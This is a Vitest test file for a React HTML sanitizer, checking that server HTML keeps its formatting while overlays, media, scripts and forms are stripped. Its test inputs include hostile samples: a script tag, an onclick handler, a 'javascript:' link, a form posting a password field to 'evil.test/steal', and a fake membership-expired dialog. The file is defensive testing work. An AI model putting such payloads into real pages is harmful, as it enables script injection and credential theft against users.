// @vitest-environment jsdom
import { render } from '@testing-library/react';
import { describe, expect, it, vi } from 'vitest';

import { SafeHtml, sanitizeHtml } from './safe_html';

describe('server HTML keeps its text and colours', () => {
  it.each([
    [
      'paragraphs, bold and colour',
      '<p><b>春日</b>：<span style="color:#FF2FE3">一起换</span>。</p><p>适合你</p>',
    ],
    [
      'line breaks and emphasis',
      '一<br>二<em>三</em><strong>四</strong><u>五</u><s>六</s><sub>7</sub><sup>8</sup>',
    ],
    ['a background colour', '<mark style="background-color: rgb(255, 255, 0);">亮</mark>'],
  ])('%s', (_, html) => {
    // Exact equality holds because the style hook rewrites an attribute only when it removes a
    // property from it: `color:#FF2FE3` has nothing to remove, so it keeps its hex form and its
    // missing semicolon.
    expect(sanitizeHtml(html)).toBe(html);
  });
});

// Each case needs both checks: without the kept text, a sanitizer that returned nothing at all
// would pass.
describe('nothing in it may escape its lines or act', () => {
  it.each([
    // [what, html, what must go, what stays]
    [
      'an open dialog over the page',
      '<dialog open><p>会员已到期 请添加客服微信 kf123</p></dialog>看',
      /dialog|会员已到期/,
      '看',
    ],
    ['a modal popover', '<div popover="manual" id="p">遮罩</div>', /popover|<div|id=/, '遮罩'],
    [
      'a tall block',
      '<div style="height: 2000px; display: block">高</div><table><tr><td>格</td></tr></table>',
      /div|table|height|display/,
      '高',
    ],
    [
      'a transform',
      '<span style="transform: translate(0, -300px); translate: 10px 10px; color: red">移</span>',
      /transform|translate/,
      '<span style="color: red;">移</span>',
    ],
    [
      'negative margins and padding',
      '<b style="margin-top: -500px; padding: 400px; margin: -1em">负</b>',
      /margin|padding/,
      '<b>负</b>',
    ],
    [
      'positioning',
      '<span style="position: fixed; inset: 0; z-index: 9999; top: 0; left: -10px">定</span>',
      /position|inset|z-index|top|left/,
      '<span>定</span>',
    ],
    [
      'size, font and display styles',
      '<span style="font-size: 90px; line-height: 10; display: block; width: 100vw">大</span>',
      /font-size|line-height|display|width/,
      '<span>大</span>',
    ],
    [
      'a video, audio and a picture',
      '<video src="/v.mp4" autoplay>视频</video><audio src="/a.mp3"></audio><img src="/x.png" width="900">字',
      /video|audio|img|视频/,
      '字',
    ],
    [
      'frames, objects and vector art',
      '<iframe src="https://x.test"></iframe><object data="x"></object><embed src="x"><svg><text>s</text></svg>文',
      /iframe|object|embed|svg/,
      '文',
    ],
    [
      "the app's own classes",
      '<span class="adm-mask adm-popup" id="root">类</span>',
      /class|adm-|id=/,
      '<span>类</span>',
    ],
    [
      'scripts, handlers and script links',
      '<script>x()</script><b onclick="x()">点</b><a href="javascript:x()">l</a>',
      /script|onclick|javascript:/,
      '<b>点</b>',
    ],
    [
      'forms and their controls',
      '<form action="https://evil.test/steal"><input name="pwd"><button formaction="https://evil.test">提交</button><textarea>t</textarea></form>',
      /form|input|button|textarea|action/,
      '提交',
    ],
    [
      'style sheets and links to them',
      '<style>body{display:none}</style><link rel="stylesheet" href="/x.css">正文',
      /style|link|display/,
      '正文',
    ],
  ])('%s', (_, html, gone, stays) => {
    const clean = sanitizeHtml(html);
    // The pattern runs over the whole output, text as well as markup. That is how the dialog case
    // proves its words go with the tag, while a plain `div` is unwrapped and leaves its text.
    expect(clean).not.toMatch(gone);
    // Expected styles are in the browser's serialized form: once `transform` is removed, `color:
    // red` comes back as `color: red;`. When no property is left the attribute goes too, hence the
    // bare `<b>负</b>`.
    expect(clean).toContain(stays);
  });
});

it('a tap on a link does not navigate, and the tap still reaches the page', () => {
  const onTap = vi.fn();
  const { container } = render(
    <div onClick={onTap}>
      <SafeHtml lines={2} html={'<p>看<a href="https://example.com/x"><b>这里</b></a></p>'} />
    </div>,
  );
  // `cancelable` lets `preventDefault` set the flag read below, and `bubbles` lets the event reach
  // React's root listener for `onTap`.
  const click = new MouseEvent('click', { bubbles: true, cancelable: true });
  // The click starts on the `b` inside the link, so the handler has to climb to the enclosing `a`
  // to find it.
  container.querySelector('b')!.dispatchEvent(click);
  expect(click.defaultPrevented).toBe(true);
  // This count has to be read before the second click, which also bubbles to `onTap` and would
  // make it two.
  expect(onTap).toHaveBeenCalledOnce();
  const plain = new MouseEvent('click', { bubbles: true, cancelable: true });
  // The paragraph contains the link but is not inside one; `closest` searches upwards only, so the
  // default action is kept.
  container.querySelector('p')!.dispatchEvent(plain);
  expect(plain.defaultPrevented).toBe(false);
});
